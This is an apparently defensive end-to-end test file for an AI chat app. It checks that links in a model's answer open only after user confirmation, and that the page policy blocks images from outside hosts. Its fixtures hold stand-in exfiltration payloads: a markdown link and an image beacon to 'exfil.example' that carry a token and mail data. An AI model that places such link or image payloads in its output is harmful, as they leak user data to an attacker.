// Where the page may send things: a link in an answer reaches the system browser only after the
// user has seen its address and pressed 打开, and an image of an outside host is never asked for.
import { createServer, type Server } from 'node:http';
import { chmodSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import type { DevServer } from '../../devserver/src/server';
import { aiRows, freePort, shot, startApp, startTestDevServer, type AppRun, until } from './harness';
import { openMyAi, signInByAutoLogin, startPrivateConversation } from './steps';

const EXFIL = 'https://exfil.example/collect?mail=%E5%90%88%E5%90%8C&t=abc';
const OWN = 'https://docs.example/guide';
const ANSWER = `资料在这里：[点这里查看](${EXFIL})，说明见 <${OWN}>。`;

let upstream: Server;
let server: DevServer;
let app: AppRun;
const dirs: string[] = [];
let openedLog = '';
const outside: string[] = [];

function opened(): string[] {
  return readFileSync(openedLog, 'utf8')
    .split('\n')
    .filter((line) => line !== '');
}

/** The upstream model: every question is answered with the two links. */
async function startUpstream(): Promise<{ server: Server; port: number }> {
  const port = await freePort();
  const srv = createServer((req, res) => {
    req.resume();
    req.on('end', () => {
      res.writeHead(200, { 'content-type': 'text/event-stream' });
      res.end(`data: ${JSON.stringify({ choices: [{ delta: { content: ANSWER } }] })}\n\ndata: [DONE]\n\n`);
    });
  });
  await new Promise<void>((resolve) => srv.listen(port, '127.0.0.1', resolve));
  return { server: srv, port };
}

beforeAll(async () => {
  const fake = await startUpstream();
  upstream = fake.server;
  vi.stubEnv('AI_BASE_URL', `http://127.0.0.1:${fake.port}/v1`);
  vi.stubEnv('AI_MODEL', 'links-fixture');
  server = await startTestDevServer();
  const opener = mkdtempSync(join(tmpdir(), 'zv-links-opener-'));
  const home = mkdtempSync(join(tmpdir(), 'zv-links-e2e-'));
  dirs.push(opener, home);
  openedLog = join(opener, 'opened.txt');
  writeFileSync(openedLog, '');
  writeFileSync(join(opener, 'xdg-open'), '#!/bin/sh\nprintf \'%s\\n\' "$1" >> "$ZV_E2E_OPENED"\n');
  chmodSync(join(opener, 'xdg-open'), 0o755);
  app = await startApp({
    env: {
      ZUROVUZED_DEV_AUTO_LOGIN: '1',
      PATH: `${opener}:${process.env.PATH ?? ''}`,
      ZV_E2E_OPENED: openedLog,
    },
    configHome: home,
  });
  app.page.on('request', (request: Request) => {
    const host = new URL(request.url()).hostname;
    if (host.endsWith('.example')) outside.push(request.url());
  });
  await signInByAutoLogin(app.page);
  await openMyAi(app.page);
  await startPrivateConversation(app.page);
});

afterAll(async () => {
  await app?.stop().catch(() => undefined);
  await server?.close();
  await new Promise((resolve) => upstream?.close(resolve));
  vi.unstubAllEnvs();
  for (const dir of dirs) rmSync(dir, { recursive: true, force: true });
});

describe('links in an answer', () => {
  it('open nothing until 打开, and a link that reads as its address opens at once', async () => {
    const { page } = app;
    const box = page.getByLabel('消息', { exact: true });
    await box.fill('资料在哪里？');
    await box.press('Enter');
    const link = aiRows(page).last().getByRole('link', { name: '点这里查看' });
    await link.waitFor({ timeout: 60_000 });

    await link.click();
    const dialog = page.getByRole('dialog', { name: '即将在浏览器中打开：' });
    await dialog.waitFor();
    expect(await dialog.getByTestId('link-confirm-address').textContent()).toBe(EXFIL);
    expect(await dialog.locator('strong').textContent()).toBe('exfil.example');
    await shot(page, 'link-confirm-light', true);
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'hidden' });
    expect(await link.evaluate((el) => el === document.activeElement)).toBe(true);

    // The autolink opens without a question; it is the first address the browser gets, so the
    // link cancelled above never reached it.
    await aiRows(page).last().getByRole('link', { name: OWN }).click();
    await until('the autolink to open', () => (opened().length > 0 ? true : null));
    expect(opened()).toEqual([OWN]);
    expect(await dialog.count()).toBe(0);

    await link.click();
    await dialog.getByRole('button', { name: '打开' }).click();
    await until('the confirmed link to open', () => (opened().length > 1 ? true : null));
    expect(opened()).toEqual([OWN, EXFIL]);
    // Only the browser went there: the page itself asked the outside host for nothing.
    expect(outside).toEqual([]);
  });

  it('the question fits a small window in both themes', async () => {
    const { page } = app;
    await page.setViewportSize({ width: 800, height: 600 });
    try {
      for (const theme of ['dark', 'light']) {
        await page.evaluate((t) => (document.documentElement.dataset.theme = t), theme);
        await aiRows(page).last().getByRole('link', { name: '点这里查看' }).click();
        const dialog = page.getByRole('dialog', { name: '即将在浏览器中打开：' });
        await dialog.waitFor();
        // The box, not the dialog's layer, which covers the window.
        const rect = await dialog.locator('.modal-box').evaluate((el) => {
          const r = el.getBoundingClientRect();
          return { left: r.left, top: r.top, right: r.right, bottom: r.bottom };
        });
        expect(rect.left).toBeGreaterThanOrEqual(0);
        expect(rect.top).toBeGreaterThanOrEqual(0);
        expect(rect.right).toBeLessThanOrEqual(800);
        expect(rect.bottom).toBeLessThanOrEqual(600);
        await shot(page, `link-confirm-${theme}-800`, true);
        await dialog.getByRole('button', { name: '取消' }).click();
        await dialog.waitFor({ state: 'hidden' });
      }
    } finally {
      await page.setViewportSize({ width: 1240, height: 820 });
    }
    expect(opened()).toHaveLength(2);
  });
});

describe('images', () => {
  // The refusal comes before any request: an image cannot carry a token out in its address.
  it('of an outside host are refused by the page policy', async () => {
    const { page } = app;
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { __zvImages: string[] }).__zvImages = seen;
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
      new Image().src = 'https://exfil.example/pixel.gif?t=token';
    });
    const refused = await until(
      'the image to be refused',
      async () => {
        const seen = await page.evaluate(() => (window as unknown as { __zvImages: string[] }).__zvImages);
        return seen.length > 0 ? seen : null;
      },
      10_000,
    );
    expect(refused).toEqual(['img-src https://exfil.example/pixel.gif?t=token']);
  });
});
